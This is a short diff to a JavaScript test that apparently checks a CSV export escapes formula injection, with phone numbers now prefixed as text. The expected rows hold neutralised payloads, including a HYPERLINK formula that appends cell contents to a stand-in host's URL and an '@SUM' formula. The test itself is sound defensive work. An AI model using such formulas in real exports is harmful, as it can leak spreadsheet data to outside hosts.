@@ -142,9 +142,9 @@ describe('the recipient box says what it will do', () => {
     const filas = bruto.replace(/^\ufeff/, '').split('\r\n');
     expect(filas).toEqual([
       '"telefono";"nombre";"estado"',
-      `"34600111001";"'=HYPERLINK(""http://x.example/""&A1)";"sent"`,
-      `"34600111002";"'@SUM(1+1)";"sent"`,
-      '"34600111003";"Marta";"sent"',
+      `"'+34600111001";"'=HYPERLINK(""http://x.example/""&A1)";"sent"`,
+      `"'+34600111002";"'@SUM(1+1)";"sent"`,
+      `"'+34600111003";"Marta";"sent"`,
     ]);
   });
 });
